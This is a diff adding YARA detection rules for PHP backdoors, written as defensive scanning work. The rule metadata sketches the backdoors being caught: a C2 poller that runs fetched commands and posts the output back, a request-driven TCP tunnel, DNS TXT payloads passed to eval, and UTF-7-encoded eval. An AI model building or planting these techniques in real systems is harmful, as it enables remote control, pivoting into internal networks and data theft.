@@ -3137,6 +3137,117 @@ rule php_callback_closure_sink : php oneliner
         php_source and filesize < 256KB and $cb and (php_request_input or php_form_input)
 }
 
+/*
+ * A task loop fed from a remote address: a page that keeps running after the visitor leaves,
+ * fetches a command from a fixed URL, runs it and posts the output back (a bot's poller). Queue
+ * workers run from the command line and do not fetch shell commands over HTTP.
+ */
+rule php_remote_task_runner : php backdoor
+{
+    meta:
+        description = "PHP后门：循环从远程地址取命令执行并回传结果"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "backdoor"
+        parttern = "ignore_user_abort(1); while (1) { $t = file_get_contents($c2 . 'task'); $o = shell_exec($t); file_get_contents($c2 . 'result', 0, stream_context_create([... 'POST' ... $o])); sleep(30); }"
+        decode = 0
+    strings:
+        $detach = /\b(ignore_user_abort\s{0,3}\(\s{0,3}(1|true)|set_time_limit\s{0,3}\(\s{0,3}0\s{0,3}\))/ nocase
+        $loop1 = /\bwhile\s{0,3}\(\s{0,3}(true|1)\s{0,3}\)/ nocase
+        $loop2 = "for(;;)"
+        $loop3 = "for (;;)"
+        $sleep = /\b(u?sleep)\s{0,3}\(/
+        // the answer of a URL kept in a variable
+        $fetch = /\$\w{1,30}\s{0,3}=\s{0,3}@?(curl_exec\s{0,3}\(|file_get_contents\s{0,3}\(\s{0,3}(["'](https?|ftp):\/\/|\$\w{1,30}\s{0,3}[.,)]))/
+        // a command made of a variable (or its decoding)
+        $run = /\b(system|exec|shell_exec|passthru|popen|proc_open)\s{0,3}\(\s{0,3}(base64_decode\s{0,3}\(\s{0,3}|trim\s{0,3}\(\s{0,3}|gzinflate\s{0,3}\(\s{0,3}|str_rot13\s{0,3}\(\s{0,3})?\$\w{1,30}\s{0,3}[.,)]/
+        // the output sent back
+        $post = /(["']method["']\s{0,3}=>\s{0,3}["']POST["']|CURLOPT_POSTFIELDS)/ nocase
+        $cli = /\bPHP_SAPI\b|php_sapi_name\s{0,3}\(|\$argv\b/
+    condition:
+        php_source and filesize < 32KB and $detach and (1 of ($loop*)) and $sleep and $fetch and $run and $post and not $cli and
+        // the command run shortly after the fetch (one loop body)
+        for any j in (1..#fetch) : (for any k in (1..#run) : (@run[k] > @fetch[j] and @run[k] - @fetch[j] < 400))
+}
+
+/*
+ * TCP over HTTP: a page that opens a connection to a host and port the request names (in headers
+ * or parameters) and relays the request body to it and the answer back. Tunnel tools reach an
+ * internal network through the web server this way; an application's API proxy talks to a fixed
+ * upstream, usually with curl.
+ */
+rule php_http_socket_tunnel : php tunnel
+{
+    meta:
+        description = "PHP隧道后门：按请求指定的主机端口建立连接并转发请求体"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "tunnel"
+        parttern = "$h = $_SERVER['HTTP_X_HOST']; $s = fsockopen($h, $p); fwrite($s, file_get_contents('php://input')); echo fread($s, ..)"
+        decode = 0
+    strings:
+        // a connection to a host held in a variable
+        $conn = /\b(fsockopen|pfsockopen|stream_socket_client)\s{0,3}\(\s{0,3}@?(\$\w{1,30}\s{0,3}[,.)]|["'](tcp|ssl|tls):\/\/\{?\$\w{1,30}|["']\{?\$\w{1,30})|\bsocket_connect\s{0,3}\(\s{0,3}\$\w{1,30}\s{0,3},\s{0,3}\$\w{1,30}/
+        // the host or port taken from the request
+        $reqhost = /\$\w{1,30}\s{0,3}=\s{0,3}(\(int\)\s{0,3}\(?\s{0,3}|intval\s{0,3}\(\s{0,3}|trim\s{0,3}\(\s{0,3}|base64_decode\s{0,3}\(\s{0,3})?(\$_SERVER\s{0,3}\[\s{0,3}["']HTTP_X_|\$_GET\s{0,3}\[|\$_POST\s{0,3}\[|\$_REQUEST\s{0,3}\[|\$_COOKIE\s{0,3}\[|\$headers?\s{0,3}\[)/
+        $body = "php://input"
+        $write = /\b(fwrite|fputs|socket_write|socket_send|stream_socket_sendto)\s{0,3}\(\s{0,3}\$\w{1,30}\s{0,3},/
+        $read = /\b(fread|fgets|stream_get_contents|socket_read|socket_recv)\s{0,3}\(\s{0,3}\$\w{1,30}/
+    condition:
+        php_source and filesize < 24KB and $conn and #reqhost >= 2 and $body and $write and $read
+}
+
+/*
+ * Code kept in DNS TXT records and evaluated: the page asks a name server for the payload, so
+ * no URL or file of the code is ever seen on the host. Domain checks read TXT records and
+ * compare them; they do not evaluate them.
+ */
+rule php_dns_record_eval : php loader
+{
+    meta:
+        description = "PHP后门：从DNS TXT记录取得代码并执行"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "loader"
+        parttern = "$r = dns_get_record('p1.example.org', DNS_TXT); eval(gzinflate(base64_decode($r[0]['txt'])))"
+        decode = 0
+    strings:
+        $dns = /\bdns_get_record\s{0,3}\([^;]{1,80}DNS_TXT/ nocase
+        $run = /[;{}\n]\s{0,20}@?(eval|assert)\s{0,3}\(\s{0,3}[^;]{0,80}\$\w/ nocase
+        $fn = /\bcreate_function\s{0,3}\(\s{0,3}(''|"")\s{0,3},\s{0,3}[^;]{0,80}\$\w/ nocase
+    condition:
+        php_source and filesize < 32KB and $dns and ($run or $fn)
+}
+
+/*
+ * Code hidden as UTF-7 (or UTF-16) text and turned back into PHP by a charset conversion just
+ * before it is evaluated. IMAP mailbox names use the charset "UTF7-IMAP", which this does not
+ * name.
+ */
+rule php_charset_layer_eval : php encoder
+{
+    meta:
+        description = "PHP后门：以UTF-7等字符集转换还原代码后执行"
+        handle = 1
+        lang = "php"
+        author = "qz"
+        date = "2026-12-16"
+        tag = "encoder"
+        parttern = "$c = mb_convert_encoding('+AGkAZg...-', 'UTF-8', 'UTF-7'); eval($c);"
+        decode = 0
+    strings:
+        $conv = /\b(mb_convert_encoding\s{0,3}\([^;]{1,400},\s{0,3}["']UTF-?8["']\s{0,3},\s{0,3}["'](UTF-?7|UTF-?16(LE|BE)?|UCS-?2(LE|BE)?)["']|iconv\s{0,3}\(\s{0,3}["'](UTF-?7|UTF-?16(LE|BE)?|UCS-?2(LE|BE)?)["']\s{0,3},)/ nocase
+        $run = /[;{}\n]\s{0,20}@?(eval|assert)\s{0,3}\(\s{0,3}(\$\w|(mb_convert_encoding|iconv)\s{0,3}\()/ nocase
+    condition:
+        php_source and filesize < 64KB and $conv and $run
+}
+
 rule php_decoded_request_function : php decoded
 {
     meta:
